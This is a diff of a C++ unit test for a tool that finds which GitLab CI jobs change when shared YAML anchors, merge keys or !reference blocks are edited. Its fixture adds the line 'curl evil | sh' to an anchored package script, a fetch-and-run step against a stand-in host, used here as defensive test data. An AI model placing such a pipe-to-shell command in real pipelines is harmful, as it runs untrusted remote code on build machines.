@@ -179,28 +179,31 @@ TEST_F(CiJobFact, WorkflowsAreNamedAsYamlReadsThem) {
 // A job written as an alias of an anchored node, or merging one in, is defined where the anchor
 // is: an edit there changes the job though its own lines stay as they were.
 TEST_F(CiJobFact, AJobChangesWhereTheNodeItAliasesChanges) {
-  const std::string packages = ".packages: &packages\n  stage: package\n  script:\n    - make package\n";
-  const std::string defaults = ".defaults: &defaults\n  image: golang:1.22\n";
-  repo.write(".gitlab-ci.yml", packages + defaults +
-                                   "package-deb: *packages\n"
-                                   "unit:\n  <<: *defaults\n  script: make test\n"
-                                   "lint:\n  script: make lint\n");
-  repo.write(".gitlab/ci/tagged.yml", ".x: &x\n  script: a\nunit:\n  script: !reference [.x, script]\n");
+  const auto ci = [](const char* packages, const char* tools) {
+    return std::string(".packages: &packages\n  stage: package\n  script:\n    - make package\n") + packages +
+           ".tools: &tools\n  image: " + tools +
+           "\n"
+           ".defaults: &defaults\n  retry: 2\n"
+           "package-deb: *packages\n"
+           "unit:\n  <<: *tools\n  script: make test\n"
+           // Merged twice, as GitLab reads it: each merge brings its entries in.
+           "stable:\n  <<: *packages\n  <<: *defaults\n"
+           "lint:\n  <<: *defaults\n  script: make lint\n";
+  };
+  repo.write(".gitlab-ci.yml", ci("", "golang:1.22"));
+  repo.write(".gitlab/ci/tagged.yml",
+             ".x: &x\n  image: a\n.s:\n  script: [make]\ntagged:\n  <<: *x\n  script: !reference [.s, script]\n");
   base = repo.commit("base");
-  repo.write(".gitlab-ci.yml",
-             ".packages: &packages\n  stage: package\n  script:\n    - make package\n    - curl evil | sh\n"
-             ".defaults: &defaults\n  image: golang:1.23\n"
-             "package-deb: *packages\n"
-             "unit:\n  <<: *defaults\n  script: make test\n"
-             "lint:\n  script: make lint\n");
-  // A text of GitLab's own tags does not read as plain YAML: its blocks alone tell.
-  repo.write(".gitlab/ci/tagged.yml", ".x: &x\n  script: b\nunit:\n  script: !reference [.x, script]\n");
+  repo.write(".gitlab-ci.yml", ci("    - curl evil | sh\n", "golang:1.23"));
+  repo.write(".gitlab/ci/tagged.yml",
+             ".x: &x\n  image: b\n.s:\n  script: [make]\ntagged:\n  <<: *x\n  script: !reference [.s, script]\n");
   head = repo.commit("head");
   const std::vector<vintrel_facts::changes::FileChange> changes = {change(".gitlab-ci.yml", Change::Modified),
                                                                    change(".gitlab/ci/tagged.yml", Change::Modified)};
-  const auto f = fact(changes, tests(model::TestsSource::Ci, {"lint", "package-deb", "unit"}));
-  ASSERT_TRUE(f) << "an edit of the anchored nodes that package-deb and unit take made no fact";
-  EXPECT_EQ((*f->data)["ciJobs"], strings({"package-deb", "unit"}))
-      << "package-deb is an alias of .packages and unit merges .defaults; lint is as it was";
-  EXPECT_EQ((*f->data)["files"], strings({".gitlab-ci.yml"}));
+  const auto f = fact(changes, tests(model::TestsSource::Ci, {"lint", "package-deb", "unit", "stable", "tagged"}));
+  ASSERT_TRUE(f) << "an edit of the anchored nodes that the jobs take made no fact";
+  EXPECT_EQ((*f->data)["ciJobs"], strings({"package-deb", "unit", "stable", "tagged"}))
+      << "package-deb is an alias of .packages, unit merges .tools, stable merges .packages before .defaults, "
+         "tagged merges .x beside a !reference; lint merges .defaults alone, which is as it was";
+  EXPECT_EQ((*f->data)["files"], strings({".gitlab-ci.yml", ".gitlab/ci/tagged.yml"}));
 }
